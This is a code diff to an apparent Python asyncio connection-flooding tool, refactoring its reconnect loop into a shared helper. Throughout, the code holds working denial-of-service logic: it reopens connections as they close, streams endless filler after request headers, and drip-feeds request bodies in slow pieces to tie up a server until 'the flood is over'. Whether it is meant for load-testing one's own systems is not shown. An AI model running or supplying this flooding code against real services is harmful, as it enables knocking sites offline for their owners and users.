@@ -76,9 +76,8 @@ async def open_from(address, port):
     return sock
 
 
-async def endless(kind, address, port, until, counts):
-    loop = asyncio.get_running_loop()
-    filler = FILLERS[kind]
+async def keep_sending(address, port, until, counts, send):
+    """Opens a connection anew whenever the last one ends, and sends on it, until the flood is over."""
     while time.monotonic() < until:
         try:
             sock = await open_from(address, port)
@@ -88,44 +87,42 @@ async def endless(kind, address, port, until, counts):
             continue
         counts["opened"] += 1
         try:
-            await loop.sock_sendall(sock, HEADS[kind])
-            while time.monotonic() < until:
-                await loop.sock_sendall(sock, filler)
-                counts["bytes"] += len(filler)
-        except OSError:
+            await send(asyncio.get_running_loop(), sock)
+        except (OSError, asyncio.TimeoutError):
             pass
         finally:
             sock.close()
+
+
+async def endless(kind, address, port, until, counts):
+    filler = FILLERS[kind]
+
+    async def send(loop, sock):
+        await loop.sock_sendall(sock, HEADS[kind])
+        while time.monotonic() < until:
+            await loop.sock_sendall(sock, filler)
+            counts["bytes"] += len(filler)
+
+    await keep_sending(address, port, until, counts, send)
 
 
 async def bodies(address, port, until, counts, request):
-    loop = asyncio.get_running_loop()
     head, body = request
     piece = len(body) // PIECES + 1
-    while time.monotonic() < until:
-        try:
-            sock = await open_from(address, port)
-        except (OSError, asyncio.TimeoutError):
-            counts["refused"] += 1
-            await asyncio.sleep(0.05)
-            continue
-        counts["opened"] += 1
-        try:
-            await loop.sock_sendall(sock, head)
-            start = time.monotonic()
-            for i in range(PIECES):
-                if time.monotonic() >= until:
-                    break
-                await loop.sock_sendall(sock, body[i * piece : (i + 1) * piece])
-                counts["bytes"] += min(piece, len(body) - i * piece)
-                await asyncio.sleep(max(0.0, start + (i + 1) * BODY_SECONDS / PIECES - time.monotonic()))
-            else:
-                reply = await asyncio.wait_for(loop.sock_recv(sock, 64), REQUEST_SECONDS)
-                counts["answered"] += 1 if reply else 0
-        except (OSError, asyncio.TimeoutError):
-            pass
-        finally:
-            sock.close()
+
+    async def send(loop, sock):
+        await loop.sock_sendall(sock, head)
+        start = time.monotonic()
+        for i in range(PIECES):
+            if time.monotonic() >= until:
+                return
+            await loop.sock_sendall(sock, body[i * piece : (i + 1) * piece])
+            counts["bytes"] += min(piece, len(body) - i * piece)
+            await asyncio.sleep(max(0.0, start + (i + 1) * BODY_SECONDS / PIECES - time.monotonic()))
+        reply = await asyncio.wait_for(loop.sock_recv(sock, 64), REQUEST_SECONDS)
+        counts["answered"] += 1 if reply else 0
+
+    await keep_sending(address, port, until, counts, send)
 
 
 async def burst(address, port, counts):
